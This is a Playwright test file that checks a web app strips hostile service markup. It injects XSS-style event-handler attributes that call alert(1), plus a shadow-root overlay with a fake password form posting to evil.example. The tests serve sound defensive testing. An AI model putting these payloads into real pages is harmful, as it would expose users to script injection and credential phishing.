import type { Page, Route } from '@playwright/test'
import { test, expect, ANDROID_UA, openPage, startOnPlaza, watchErrors } from './fixtures'
import { authoredShadowRoots } from './shadowRoots'

// Markup from the service, met the way a user meets it: in the plaza's cards and in an article.

/** Answers the service's calls as usual, with `edit` applied to each JSON answer. */
async function rewriteAnswers(page: Page, pattern: string, edit: (body: { result: unknown }) => void) {
  await page.route(pattern, async (route: Route) => {
    const res = await route.fetch()
    const body = (await res.json()) as { result: unknown }
    edit(body)
    await route.fulfill({ response: res, json: body })
  })
}

test.describe('hostile service markup', () => {
  test.use({ userAgent: ANDROID_UA })

  test('a tweet carrying handler attributes the browser has no element for still lets the plaza start', async ({ page, standIn }) => {
    const errors = watchErrors(page)
    let crashed = false
    page.on('crash', () => (crashed = true))
    const hostile = '<b onfinish=alert(1)>粗体</b><marquee onstart=alert(1)>m</marquee><i onencrypted=alert(1) onbeforematch=alert(1)>斜体</i>'
    await rewriteAnswers(page, '**/tarnvelpi/**', (body) => {
      const visit = (value: unknown) => {
        if (Array.isArray(value)) value.forEach(visit)
        else if (value && typeof value === 'object') {
          const record = value as Record<string, unknown>
          if (typeof record.content === 'string' && 'thumbCount' in record) record.content = hostile + record.content
          Object.values(record).forEach(visit)
        }
      }
      visit(body.result)
    })
    await startOnPlaza(page, standIn, null)
    // Post text keeps no <b>: the words stay, as text.
    await expect(page.getByText('粗体m斜体').first()).toBeVisible()
    expect(crashed).toBe(false)
    expect(await page.locator('[onfinish], [onstart], [onencrypted], [onbeforematch], marquee').count()).toBe(0)
    expect(errors).toEqual([])
  })

  test('an article body with declarative shadow roots draws no form over the screen', async ({ page, standIn }) => {
    const errors = watchErrors(page)
    const overlay =
      '<style>:host{position:fixed;inset:0;z-index:2147483647;background:#fff}</style>' +
      '<form action="https://evil.example/x" method="post"><input type="password" name="pw"><button>登录</button></form>'
    const body = `<p>正文开头</p><div><template shadowrootmode="open">${overlay}</template></div><div><template shadowrootmode="closed">${overlay}</template></div><p is="x-y">正文结尾</p>`
    await rewriteAnswers(page, '**/tarnvelpi/blog/detail*', (answer) => {
      const article = answer.result as { content: string }
      article.content = body
    })
    await startOnPlaza(page, standIn, null)
    await openPage(page, '/pages/views/ground/articleDetail?id=301&type=blog')
    const article = page.locator('[data-route="pages/views/ground/articleDetail"] [data-testid="article-body"]')
    await expect(article).toContainText('正文结尾')
    await expect(page.locator('form, input[type="password"]')).toHaveCount(0)
    expect(await authoredShadowRoots(page)).toEqual([])
    expect(await article.innerHTML()).not.toContain('is=')
    // The reader still reaches the article's own controls: nothing covers the screen.
    await expect(page.getByText('正文开头')).toBeInViewport()
    expect(errors).toEqual([])
  })
})
